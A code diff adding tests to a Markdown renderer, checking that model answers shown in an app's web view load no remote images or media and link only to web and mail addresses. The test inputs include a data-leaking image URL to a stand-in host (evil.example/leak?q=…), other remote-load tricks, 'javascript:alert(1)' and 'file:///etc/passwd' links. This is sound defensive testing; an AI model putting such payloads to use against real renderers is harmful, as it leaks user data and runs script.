@@ -1,6 +1,6 @@
 // @vitest-environment jsdom
 import { describe, expect, it } from "vitest";
-import { renderMarkdown, splitBlocks } from "./render";
+import { isAllowedLink, isLocalImage, renderMarkdown, splitBlocks } from "./render";
 
 /// Real payloads from the usual XSS cheat sheets, as a model answer might carry them.
 const PAYLOADS = [
@@ -72,6 +72,65 @@ describe("answers render inert", () => {
     expect(html).toContain("<del>删</del>");
     expect(html).toMatch(/<input[^>]*type="checkbox"/);
     expect(html).toContain('<a href="https://example.com" target="_blank" rel="noopener noreferrer">链接</a>');
+  });
+});
+
+/// Every address in the HTML that the web view would load or follow.
+function addresses(html: string): { images: string[]; links: string[]; loads: string[] } {
+  const host = document.createElement("div");
+  host.innerHTML = html;
+  const images = [...host.querySelectorAll("img")].map((i) => i.getAttribute("src")).filter((v): v is string => v !== null);
+  const links = [...host.querySelectorAll("[href]")].map((a) => a.getAttribute("href")!);
+  const loads = [...host.querySelectorAll("*")].flatMap((el) =>
+    [...el.attributes].filter((a) => ["src", "srcset", "poster", "background", "data", "ping", "xlink:href", "action", "formaction"].includes(a.name) && el.tagName !== "IMG").map((a) => `${el.tagName.toLowerCase()}[${a.name}]`),
+  );
+  return { images, links, loads };
+}
+
+describe("answers load nothing from the network and link only to the web and mail", () => {
+  it.each([
+    { name: "remote image in Markdown", md: "![图](https://evil.example/leak?q=正文)", images: [] },
+    { name: "remote image in HTML", md: '<img src="http://evil.example/x.png" alt="图">', images: [] },
+    { name: "protocol-relative image", md: '<img src="//evil.example/x.png">', images: [] },
+    { name: "srcset", md: '<img src="data:image/png;base64,AAAA" srcset="https://evil.example/x.png 2x">', images: ["data:image/png;base64,AAAA"] },
+    { name: "data image kept", md: "![点](data:image/png;base64,iVBORw0KGgo=)", images: ["data:image/png;base64,iVBORw0KGgo="] },
+    { name: "local file image kept", md: "![图](quillbox-file://localhost/w/a.assets/p.png)", images: ["quillbox-file://localhost/w/a.assets/p.png"] },
+    { name: "data that is not an image", md: '<img src="data:text/html,<script>1</script>">', images: [] },
+    { name: "video, audio and poster", md: '<video src="https://evil.example/v.mp4" poster="https://evil.example/p.png"></video><audio src="https://evil.example/a.mp3"></audio>', images: [] },
+    { name: "table background", md: '<table background="https://evil.example/bg.png"><tr><td background="https://evil.example/c.png">x</td></tr></table>', images: [] },
+    { name: "svg image", md: '<svg><image href="https://evil.example/i.png"/></svg>', images: [] },
+  ])("$name", ({ md, images }) => {
+    const found = addresses(renderMarkdown(md));
+    expect(found.images).toEqual(images);
+    expect(found.loads).toEqual([]);
+  });
+
+  it.each([
+    ["https://example.com/a", true],
+    ["http://example.com", true],
+    ["mailto:author@example.com", true],
+    ["javascript:alert(1)", false],
+    ["data:text/html,<b>x</b>", false],
+    ["file:///etc/passwd", false],
+    ["quillbox://localhost/index.html", false],
+    ["quillbox-file://localhost/etc/passwd", false],
+    ["//evil.example/x", false],
+    ["第二章", false],
+    ["#标题", false],
+  ])("a link to %s is kept: %s", (href, kept) => {
+    expect(isAllowedLink(href)).toBe(kept);
+    const found = addresses(renderMarkdown(`[链接](${href.replace(/[()<> ]/g, encodeURIComponent)})`));
+    expect(found.links).toEqual(kept ? [href.replace(/[()<> ]/g, encodeURIComponent)] : []);
+  });
+
+  it.each([
+    ["data:image/gif;base64,R0lGOD", true],
+    ["quillbox-file://localhost/a/b.png", true],
+    ["quillbox-file://evil.example/a.png", false],
+    ["https://evil.example/a.png", false],
+    ["data:text/plain,x", false],
+  ])("an image from %s loads: %s", (src, loads) => {
+    expect(isLocalImage(src)).toBe(loads);
   });
 });
 
